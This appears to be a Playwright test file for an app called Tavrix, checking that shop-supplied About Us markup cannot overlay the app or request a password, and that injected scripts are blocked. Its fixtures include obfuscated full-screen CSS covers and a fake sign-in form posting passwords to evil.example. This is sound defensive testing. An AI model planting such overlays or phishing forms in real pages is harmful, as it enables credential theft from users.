/*
 * Checks that markup supplied by the shop stays within its place on the page, and that a script
 * added to the page does not run. The first test stores an About Us text full of covers and a
 * password form, opens that page as a guest and inspects what was really drawn. The second adds an
 * inline script by hand and looks for the mark it would leave.
 */
import { expect, openApp, test } from './fixtures/app';

// Covers meant to sit over the whole app as a fake sign-in screen, in every spelling the browser reads.
const COVERS = [
  '<div style="position:fixed; inset:0; z-index:99999; background:#fff">Fixed cover</div>',
  '<div style="POSITION: Fixed !important; top:0; left:0; width:100vw; height:100vh; z-index:99999">Upper-case cover</div>',
  '<div style="posit\\69 on: fixed; inset:0; z-index:99999">Escaped cover</div>',
  '<div style="--where: fixed; position: var(--where); inset:0; z-index:99999">Variable cover</div>',
  '<div style="position:sticky; top:0; z-index:99999; height:100vh">Sticky cover</div>',
  '<div style="position:absolute; top:-400px; left:0; width:100vw; height:2000px; z-index:99999; background:#fff">Absolute cover</div>',
];
const HOSTILE_ABOUT = [
  '<h2>About Tavrix</h2>',
  ...COVERS,
  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Sign in</button></form>',
].join('\n');

test('a shop page cannot draw over the app or ask for a password', async ({ page, request }) => {
  // Stored before the app opens, so the app finds this text when it loads the shop's data.
  expect((await request.post('/testing/config', { data: { about_us: HOSTILE_ABOUT } })).status()).toBe(200);
  await openApp(page, { introDone: true });
  await page.getByRole('button', { name: 'Continue as guest' }).click();
  await page.getByRole('button', { name: 'More', exact: true }).or(page.getByRole('tab', { name: 'More', exact: true })).click();
  await page.getByRole('button', { name: 'About Us', exact: true }).click();

  await expect(page.getByRole('heading', { level: 1, name: 'About Us' })).toBeVisible();
  // The heading's parent is the element that holds the shop's markup, with the covers as its
  // direct children.
  const content = page.getByText('About Tavrix').locator('..');
  await expect(content).toBeVisible();
  // Computed styles are compared, not the written ones: the browser has by then resolved upper
  // case, escapes and variables to one plain keyword.
  const positions = await content.locator(':scope > div').evaluateAll((boxes) => boxes.map((box) => getComputedStyle(box).position));
  // The covers' boxes must still be there; with none left, the next check would pass on an empty
  // list.
  expect(positions).toHaveLength(COVERS.length);
  expect(positions.filter((position) => position === 'fixed' || position === 'sticky')).toEqual([]);
  await expect(content.locator('form, input, button')).toHaveCount(0);

  // A click lands on what is drawn there, so the back arrow must still be on top to take it.
  await page.getByRole('button', { name: 'Back' }).click();
  await expect(page.getByRole('button', { name: 'Share App' })).toBeVisible();
});

test('the app runs no script but its own', async ({ page, consoleErrors }) => {
  consoleErrors.allow(/Content Security Policy/);
  await openApp(page);
  await expect(page.getByRole('heading', { name: 'Tavrix' })).toBeVisible();
  const ran = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'document.body.dataset.injected = "yes"';
    document.head.append(script);
    // Leaves a little time before looking, so a script that ran late would be noticed too.
    await new Promise((resolve) => setTimeout(resolve, 100));
    return document.body.dataset.injected ?? 'no';
  });
  expect(ran).toBe('no');
});
